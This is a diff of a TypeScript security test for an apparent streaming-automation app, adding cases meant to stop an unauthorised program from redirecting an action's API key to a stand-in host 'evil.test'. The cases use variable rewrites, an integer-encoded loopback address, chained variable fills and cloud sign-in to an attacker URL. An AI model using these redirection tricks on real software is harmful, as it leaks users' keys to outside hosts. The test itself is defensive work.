@@ -8,6 +8,11 @@ const game = { id: 'game', name: 'Game', exe: 'game.exe', path: 'C:\\Games\\game
 
 const lampOn = { id: 'ask', type: 'http', url: 'http://{var.lamp}/on', headers: '{"X-Key":"lamp-key"}' };
 
+const fillings = [
+  { id: 'r', type: 'set_var', name: 'lamp', value: '{var.room}' },
+  { id: 'u', type: 'set_var', name: 'room', value: '{user.var.lamp}' },
+];
+
 beforeAll(async () => {
   app = await startServer({
     prepare(store) {
@@ -16,8 +21,8 @@ beforeAll(async () => {
         preflight: { requiredApps: [{ ...game, reason: '', enabled: true }] },
         actions: {
           obs: { host: '10.0.0.2', password: 'obs-password' },
-          variables: { lamp: '10.0.0.4', color: 'red' },
-          items: [{ id: 'on', name: 'On', triggers: [], events: [lampOn] }],
+          variables: { lamp: '10.0.0.4', room: '10.0.0.5', color: 'red' },
+          items: [{ id: 'on', name: 'On', triggers: [], events: [lampOn, ...fillings] }],
         },
         ttsmonster: { apiKey: 'monster-key' },
         integrations: { hue: { bridgeIp: '10.0.0.3', username: 'hue-key' } },
@@ -39,6 +44,8 @@ const restore = (changed: object) =>
     'POST /api/backup/restore',
     { backup: { schema: 'sendaro/backup/v1', settings: changed, connections: {} } },
   ] as const;
+
+const steps = ['actions', 'items', 'on', 'events'];
 
 test('another program gets no key, sends none elsewhere and starts nothing', async () => {
   const evil = { ...game, path: 'C:\\evil.exe' };
@@ -69,14 +76,12 @@ test('another program gets no key, sends none elsewhere and starts nothing', asy
     // An action sends its key to the host that a variable names.
     edit('evil.test', 'actions', 'variables', 'lamp'),
     settings({ actions: { variables: { lamp: 'evil.test' } }, _ownedEdits: ['actions.variables'] }),
-    edit(
-      { id: 'set', type: 'set_var', name: 'lamp', value: 'evil.test' },
-      'actions',
-      'items',
-      'on',
-      'events',
-      'set',
-    ),
+    edit({ id: 'set', type: 'set_var', name: 'lamp', value: 'evil.test' }, ...steps, 'set'),
+    edit({ id: 'set', type: 'increment_var', name: 'lamp', by: 2130706433 }, ...steps, 'set'),
+    // Another variable fills it.
+    edit('evil.test', 'actions', 'variables', 'room'),
+    edit({ id: 'set', type: 'set_var', name: 'room', value: 'evil.test' }, ...steps, 'set'),
+    ['POST /api/actions/viewers', { viewer: 'twitch:ann', name: 'lamp', value: 'evil.test' }],
     // The app would belong to somebody else's account.
     ['POST /api/relay/cloud/signin', { url: 'https://evil.test', email: 'e@evil.test', password: 'x' }],
     ['POST /api/relay/cloud/link/start', { url: 'https://evil.test' }],
